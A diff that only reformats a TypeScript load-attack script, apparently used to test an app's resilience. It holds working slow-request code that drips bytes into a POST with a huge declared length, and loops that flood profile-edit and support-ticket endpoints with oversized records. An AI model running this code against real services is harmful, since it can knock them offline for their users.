@@ -23,7 +23,9 @@ function slowRequest(): void {
   socket.on('error', () => undefined);
   socket.once('connect', () => {
     sent += 1;
-    socket.write(`POST /api/app/support/add-support-ticket HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\nContent-Length: 1000000\r\n\r\n{`);
+    socket.write(
+      `POST /api/app/support/add-support-ticket HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\nContent-Length: 1000000\r\n\r\n{`,
+    );
     const drip = setInterval(() => (socket.destroyed || stopping ? clearInterval(drip) : socket.write(' ')), 2000);
   });
   socket.once('close', () => {
@@ -39,7 +41,15 @@ let mobile = 0;
 function post(path: string, body: Buffer, type: string): Promise<number> {
   return new Promise((resolve) => {
     const req = http.request(
-      { host: hostname, port, path, method: 'POST', agent, localAddress: FROM, headers: { 'content-type': type, 'content-length': body.length } },
+      {
+        host: hostname,
+        port,
+        path,
+        method: 'POST',
+        agent,
+        localAddress: FROM,
+        headers: { 'content-type': type, 'content-length': body.length },
+      },
       (res) => {
         let text = '';
         res.on('data', (c: Buffer) => (text += c.toString()));
@@ -54,8 +64,16 @@ function post(path: string, body: Buffer, type: string): Promise<number> {
 async function saveLoop(): Promise<void> {
   while (!stopping) {
     const boundary = 'attackboundary';
-    const record = { FullName: long, JobTitle: long, CompanyAddress: long, Mobile: `0935${String(process.pid % 100).padStart(2, '0')}${String(++mobile).padStart(5, '0')}`, UserType: 1 };
-    const body = Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="object"\r\n\r\n${JSON.stringify(record)}\r\n--${boundary}--\r\n`);
+    const record = {
+      FullName: long,
+      JobTitle: long,
+      CompanyAddress: long,
+      Mobile: `0935${String(process.pid % 100).padStart(2, '0')}${String(++mobile).padStart(5, '0')}`,
+      UserType: 1,
+    };
+    const body = Buffer.from(
+      `--${boundary}\r\nContent-Disposition: form-data; name="object"\r\n\r\n${JSON.stringify(record)}\r\n--${boundary}--\r\n`,
+    );
     const code = await post('/api/app/profile/edit-profile', body, `multipart/form-data; boundary=${boundary}`);
     sent += 1;
     if (code !== 0) refused += 1;
@@ -64,7 +82,11 @@ async function saveLoop(): Promise<void> {
 
 async function supportLoop(): Promise<void> {
   while (!stopping) {
-    const code = await post('/api/app/support/add-support-ticket', Buffer.from(JSON.stringify({ UserId: orders.userId, Message: long })), 'application/json');
+    const code = await post(
+      '/api/app/support/add-support-ticket',
+      Buffer.from(JSON.stringify({ UserId: orders.userId, Message: long })),
+      'application/json',
+    );
     sent += 1;
     if (code !== 0) refused += 1;
   }
